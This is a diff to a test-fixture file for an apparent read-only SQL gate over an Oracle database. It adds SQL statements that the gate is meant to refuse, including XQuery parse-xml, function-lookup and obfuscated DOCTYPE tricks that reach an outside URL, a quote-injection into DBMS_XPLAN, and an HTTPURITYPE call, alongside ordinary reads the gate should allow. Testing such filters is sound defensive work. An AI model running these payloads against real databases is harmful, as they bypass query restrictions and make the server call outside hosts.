@@ -5,6 +5,9 @@
 const ONLY = "only SELECT (or WITH … SELECT) statements are allowed; ";
 const acts = (name) => `${ONLY}${name} can act outside the query`;
 const built = (parser, how) => `${ONLY}${parser} of a text built in the statement (${how}) can act outside the query`;
+const names = (parser, name) =>
+  `${ONLY}${parser} of a text naming ${name}() can act outside the query; a read needs none of XQuery's ` +
+  "parse-xml, parse-xml-fragment and function-lookup";
 const loads = (parser, loader) =>
   `${ONLY}${parser} of a text that loads another document (${loader}) can act outside the query`;
 const pastes = (call) =>
@@ -18,6 +21,8 @@ const unlisted = (name) =>
 
 // A text that becomes a document type naming an outside URL once its X is taken out.
 const DOCTYPE_REPLACED = "replace('<!DOCXTYPE r SYSTEM \"http://198.51.100.1/\"><r/>', 'X')";
+// XQuery that makes such a document type, written inside a quoted SQL text.
+const XQUERY_DOCTYPE = "concat(\"<!DOC\", \"TYPE r SYSTEM ''http://198.51.100.1/''><r/>\")";
 
 export const OUTSIDE_CALLS = [
   ["select httpuritype('http://198.51.100.1/x').getclob() from dual", acts("HTTPURITYPE")],
@@ -85,7 +90,7 @@ export const OUTSIDE_CALLS = [
     "outside the query"],
   ["select xmlquery('parse-xml(concat(\"<!DOC\", \"TYPE r SYSTEM ''http://198.51.100.1/''><r/>\"))' " +
     "returning content) from dual",
-    built("XMLQUERY", "parse-xml() over text the program assembles")],
+    names("XMLQUERY", "parse-xml")],
   // the edges of the allow-list: the cursor display's arguments, ORDS's public names, the database's
   // schemas, other databases, the server's diagnostic files
   ["select * from table(dbms_xplan.display_cursor('x'' or 1 = 1 --'))", pastes("DBMS_XPLAN.DISPLAY_CURSOR")],
@@ -120,11 +125,25 @@ export const OUTSIDE_CALLS = [
     "(select dbms_workload_repository.create_snapshot from dual))", unlisted("DBMS_WORKLOAD_REPOSITORY.CREATE_SNAPSHOT")],
   ["select xmlquery('let $x := concat(\"<!DOC\", \"TYPE r SYSTEM ''http://198.51.100.1/''><r/>\") " +
     "return parse-xml($x)' returning content) from dual",
-    built("XMLQUERY", "parse-xml() over text the program assembles")],
+    names("XMLQUERY", "parse-xml")],
   ["select xmlquery('parse-xml(/a)' passing xmltype('<a><![CDATA[<!DOC]]><![CDATA[TYPE r SYSTEM " +
-    "\"http://198.51.100.1/\"><r/>]]></a>') returning content) from dual", built("parse-xml()", "XMLTYPE")],
+    "\"http://198.51.100.1/\"><r/>]]></a>') returning content) from dual", names("XMLQUERY", "parse-xml")],
   ["select ord_seq.nextval from dual",
     `${ONLY}a sequence's NEXTVAL changes state that no rollback undoes (CURRVAL reads)`],
+  // XQuery's parses of text in any form, whatever the query is passed: the context item rebound in a predicate
+  // or a path step, a comment taken for the argument, a function reference, a lookup, a column's path
+  [`select xmlquery('${XQUERY_DOCTYPE}[parse-xml(.)]' passing t.doc returning content) from t`,
+    names("XMLQUERY", "parse-xml")],
+  [`select 1 from t where xmlexists('$b[parse-xml(.)]' passing t.doc, xmlquery('${XQUERY_DOCTYPE}' ` +
+    "returning content) as \"b\")", names("XMLEXISTS", "parse-xml")],
+  [`select xmlquery('parse-xml(: the row :)(${XQUERY_DOCTYPE})' passing t.doc returning content) from t`,
+    names("XMLQUERY", "parse-xml")],
+  [`select xmlquery('fn:parse-xml#1(${XQUERY_DOCTYPE})' returning content) from dual`,
+    names("XMLQUERY", "parse-xml")],
+  ["select xmlquery('function-lookup(QName(\"http://www.w3.org/2005/xpath-functions\", concat(\"parse-\", " +
+    `\"xml\")), 1)(${XQUERY_DOCTYPE})' returning content) from dual`, names("XMLQUERY", "function-lookup")],
+  [`select x.r from t, xmltable('${XQUERY_DOCTYPE}' passing t.doc columns r xmltype path 'parse-xml-fragment#1(.)') x`,
+    names("XMLTABLE", "parse-xml-fragment")],
 ];
 
 // Reads the gate passes: a dictionary view, columns named like what it refuses, a plain plan display, an
@@ -168,4 +187,10 @@ export const EVERYDAY_READS = [
   "select * from v$sql s, table(dbms_xplan.display_cursor(s.sql_id, s.child_number, 'TYPICAL'))",
   "select * from v$diag_incident, v$diag_problem",
   "select dbms_metadata.get_ddl('TABLE', 'XX_ORDERS') from dual",
+  // XQuery over a payload column as people write it: predicates, a variable's path, a comment, "!" and "=>",
+  // and elements named like the refused functions
+  "select 1 from t where xmlexists('/r[status = \"ERROR\"]' passing t.doc)",
+  "select xmlquery('(: the first line :) $b/r/a/text()' passing t.doc as \"b\" returning content) from t",
+  "select xmlquery('/r/a ! string(.) => string-join(\",\")' passing t.doc returning content) from t",
+  "select xmlquery('/r/parse-xml-result, /r/function-lookups' passing t.doc returning content) from t",
 ];
